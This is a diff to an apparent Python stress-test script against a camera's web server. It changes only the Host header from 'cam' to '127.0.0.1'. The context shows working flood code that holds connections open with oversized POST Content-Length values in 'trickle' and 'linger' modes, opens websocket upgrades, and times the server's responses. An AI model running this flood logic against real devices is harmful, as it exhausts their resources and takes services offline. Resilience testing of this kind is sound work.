@@ -43,7 +43,7 @@ def probe(port):
     try:
         with connect(port, PROBE) as s:
             s.settimeout(1.0)
-            s.sendall(b"GET /html/css/style.css HTTP/1.1\r\nHost: cam\r\nConnection: close\r\n\r\n")
+            s.sendall(b"GET /html/css/style.css HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n\r\n")
             if s.recv(16).startswith(b"HTTP/1.1 200"):
                 return time.monotonic() - start
     except OSError:
@@ -53,7 +53,7 @@ def probe(port):
 
 def websocket(port, cookie, source=FLOOD, rcvbuf=0):
     s = connect(port, source, rcvbuf)
-    s.sendall(("GET /ws HTTP/1.1\r\nHost: cam\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n"
+    s.sendall(("GET /ws HTTP/1.1\r\nHost: 127.0.0.1\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n"
                "Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\nSec-WebSocket-Version: 13\r\n"
                f"Cookie: {cookie}\r\n\r\n").encode())
     head = b""
@@ -91,9 +91,9 @@ def flood(a):
             else:
                 s = connect(a.port, FLOOD)
             if a.mode == "trickle":
-                s.sendall(b"POST /html/css/style.css HTTP/1.1\r\nHost: cam\r\nContent-Length: 60000\r\n\r\n")
+                s.sendall(b"POST /html/css/style.css HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Length: 60000\r\n\r\n")
             elif a.mode == "linger":
-                s.sendall(b"POST /html/css/style.css HTTP/1.1\r\nHost: cam\r\nContent-Length: 10000000\r\n\r\n")
+                s.sendall(b"POST /html/css/style.css HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Length: 10000000\r\n\r\n")
             socks.append(s)
         except OSError:
             pass
